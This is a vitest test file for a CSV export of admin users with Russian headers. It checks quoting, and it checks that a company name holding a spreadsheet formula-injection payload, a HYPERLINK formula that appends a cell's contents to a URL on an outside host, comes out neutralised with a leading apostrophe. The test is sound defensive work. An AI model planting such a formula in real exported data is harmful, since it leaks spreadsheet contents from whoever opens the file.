import { expect, test } from 'vitest';
import { normalizeAdminUser } from '../../users/userRules';
import { usersCsv } from './exportUsersCsv';

test('the file quotes every value and ends without a line end', () => {
  const several = {
    login: 'a"b@c.example',
    active: true,
    created_at: '2026-12-12T23:30:00Z',
    permissions: { cargo: true, home: false, wb: true },
    companies: [{ inn: '1', name: 'ООО "Берег"' }, { inn: '2' }],
  };
  const own = { login: 'own@c.example', inn: '3', company_name: '=HYPERLINK("https://b.example/?"&A2,"Счёт")' };
  expect(usersCsv([several, own].map(normalizeAdminUser)).split('\r\n')).toEqual([
    '"Логин","Заказчики","Права","Активен","Дата регистрации"',
    '"a""b@c.example","ООО ""Берег"" (1);  (2)","cargo; wb","да","сб, 12.12.2026"',
    '"own@c.example","\'=HYPERLINK(""https://b.example/?""&A2,""Счёт"") (3)","","нет",""',
  ]);
});
